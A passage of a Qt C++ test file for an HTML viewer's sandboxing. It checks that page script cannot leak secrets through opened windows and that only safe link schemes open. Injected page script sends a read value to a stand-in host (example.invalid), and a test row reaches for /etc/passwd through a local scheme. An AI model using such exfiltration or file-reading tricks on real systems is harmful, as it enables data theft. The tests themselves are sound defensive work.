                     .arg(contexts[context].arg(quotedCode)));
        QTRY_VERIFY_WITH_TIMEOUT(evaluate(QStringLiteral("typeof answer")).toString() == QLatin1String("string"), kTimeout);
        const QString read = evaluate(QStringLiteral("answer")).toString();
        evaluate(QStringLiteral("for (const type of ['click', 'keydown']) "
                                "addEventListener(type, () => open('https://example.invalid/' + type + '?' + answer));"));
        m_viewer->setFocus();
        QTRY_VERIFY_WITH_TIMEOUT(view()->focusProxy()->hasFocus(), kTimeout);
        // Beside a blank frame, which a context may have made at the top left. The key waits
        // for the click's window, so that the two reach the page one at a time: sent together
        // on a busy machine, one of them at times opened no window.
        QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, QPoint(370, 20));
        QTRY_COMPARE_WITH_TIMEOUT(handed.size(), 1, kTimeout);
        QTest::keyClick(view()->focusProxy(), Qt::Key_A);
        QTRY_COMPARE_WITH_TIMEOUT(handed.size(), 2, kTimeout);
        // What a route sent out would still be on its way.
        QTest::qWait(300);
        for (const QString &secret : kSecrets) {
            QVERIFY2(!read.contains(secret), qPrintable(read));
            QVERIFY2(!listeners.received().contains(secret.toUtf8()), listeners.received().constData());
            for (const QUrl &url : std::as_const(handed)) {
                const QString address = QUrl::fromPercentEncoding(url.toEncoded());
                QVERIFY2(!address.contains(secret), qPrintable(address));
            }
        }
        if (context == QLatin1String("shared worker"))
            QCOMPARE(read, QStringLiteral("no interface"));
        if (route.contains("RTCPeerConnection"))
            QEXPECT_FAIL("", "no switch of the engine takes peer connections from a blank frame a local page makes, "
                             "where the program's script does not reach", Continue);
        QVERIFY2(listeners.received().isEmpty(), listeners.received().constData());
    }

    // The keys the owner handles are reported but do not reach the page, so that they give its
    // script no leave to open a window; the others reach it.
    void ownersKeysDoNotReachThePage()
    {
        QList<QUrl> opened;
        Shell::installTestHook([&](const Shell::Request &request) {
            opened.append(request.url);
            return true;
        });
        const auto removeHook = qScopeGuard([] { Shell::removeTestHook(); });
        m_viewer->setOwnersKeys([](int code, int shift) { return code == 'R' || (code == 113 && shift == 0); });
        const QString page = m_dir.filePath("page.html");
        QVERIFY(writeFile(page, "<script>var keys = []; addEventListener('keydown', e => { "
                                "keys.push(e.key); window.open('https://example.invalid/' + e.key); });</script><p>keys</p>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
        m_viewer->setFocus();
        QWidget *area = view()->focusProxy();
        QTRY_VERIFY_WITH_TIMEOUT(area->hasFocus(), kTimeout);
        QSignalSpy keys(m_viewer.get(), &HtmlViewer::keyPressed);

        QTest::keyClick(area, Qt::Key_R, Qt::ControlModifier);
        QTest::keyClick(area, Qt::Key_F2);
        QTest::keyClick(area, Qt::Key_A);
        // Control alone reaches the page, and gives it no leave.
        QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("keys.join()")).toString(), QStringLiteral("Control,a"), kTimeout);
        QTRY_COMPARE_WITH_TIMEOUT(opened, QList<QUrl>{QUrl(QStringLiteral("https://example.invalid/a"))}, kTimeout);
        QList<int> reported;
        for (const QList<QVariant> &key : keys)
            reported.append(key.at(0).toInt());
        QVERIFY(reported.contains('R') && reported.contains(113) && reported.contains('A'));
    }

    // A window the page asks for reaches the outer browser only as an address of the network or
    // a mail, or the file address of a page; the rest is dropped. Each link is clicked before
    // one to a page of the network, whose window shows that the link's request came before.
    void newWindowsOpenOnlyWhatIsBrowsed_data()
    {
        QTest::addColumn<QString>("address");
        QTest::addColumn<bool>("opened");
        QTest::newRow("http") << "http://example.invalid/" << true;
        QTest::newRow("https") << "https://example.invalid/" << true;
        QTest::newRow("mail") << "mailto:someone@example.invalid" << true;
        QTest::newRow("local page") << "{folder}/other.html" << true;
        QTest::newRow("desktop entry") << "{folder}/run.desktop" << false;
        QTest::newRow("script") << "{folder}/run.sh" << false;
        QTest::newRow("file address with a host") << "file://127.0.0.1{folder}/other.html" << false;
        QTest::newRow("other scheme") << "ftp://example.invalid/" << false;
        QTest::newRow("local scheme") << "quillet-local://view1/etc/passwd" << false;
    }
    void newWindowsOpenOnlyWhatIsBrowsed()
    {
        QFETCH(QString, address);
        QFETCH(bool, opened);
        QList<QUrl> requested;
        Shell::installTestHook([&](const Shell::Request &request) {
            requested.append(request.url);
            return true;
        });
        const auto removeHook = qScopeGuard([] { Shell::removeTestHook(); });
        QVERIFY(writeFile(m_dir.filePath("run.desktop"), "[Desktop Entry]\nType=Application\nExec=true\n"));
        QVERIFY(writeFile(m_dir.filePath("run.sh"), "#!/bin/sh\n"));
        address.replace("{folder}", m_dir.path());
        const QUrl url = address.startsWith('/') ? QUrl::fromLocalFile(address) : QUrl(address);
        const QString page = m_dir.filePath("page.html");
        const QByteArray link = "style=\"position: absolute; left: 0; width: 200px; height: 50px; display: block\"";
        QVERIFY(writeFile(page, "<a target=\"_blank\" " + link + " href=\"" + url.toEncoded()
                                    + "\" style=\"top: 0\">link</a><a target=\"_blank\" " + link
                                    + " href=\"https://example.invalid/last\">last</a>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
        QCOMPARE(evaluate(QStringLiteral("document.links[1].style.top = '100px'; document.links[0].href")).toString(),
                 url.toString(QUrl::FullyEncoded));
        QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, QPoint(20, 20));
        QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, QPoint(20, 120));
        QTRY_VERIFY_WITH_TIMEOUT(requested.contains(QUrl(QStringLiteral("https://example.invalid/last"))), kTimeout);
        QCOMPARE(requested.size(), opened ? 2 : 1);
        if (opened)
            QCOMPARE(requested.first(), url);
    }

    void keyPressesAreReported()
    {
        QVERIFY(loaded([&] { m_viewer->loadAddress(QStringLiteral("data:text/html,<p>keys</p>")); }));
        m_viewer->setFocus();
        QWidget *page = view()->focusProxy();
        QVERIFY(page);
        QTRY_VERIFY_WITH_TIMEOUT(page->hasFocus(), kTimeout);

        QList<QVariantList> keys;
        connect(m_viewer.get(), &HtmlViewer::keyPressed, this, [&](int code, int shift) {
            // The modifier keys go down on their own first, and are reported too.
            if (code < 16 || code > 18)
                keys.append({code, shift});
        });
        QTest::keyClick(page, Qt::Key_B, Qt::ControlModifier | Qt::ShiftModifier);
        QTest::keyClick(page, Qt::Key_Escape);
        QTest::keyClick(page, Qt::Key_F2, Qt::AltModifier);
        const QList<QVariantList> expected = {{66, 3}, {27, 0}, {113, 4}};
        QCOMPARE(keys, expected);
    }
};

QTEST_MAIN(TestHtmlViewer)
#include "tst_htmlviewer.moc"
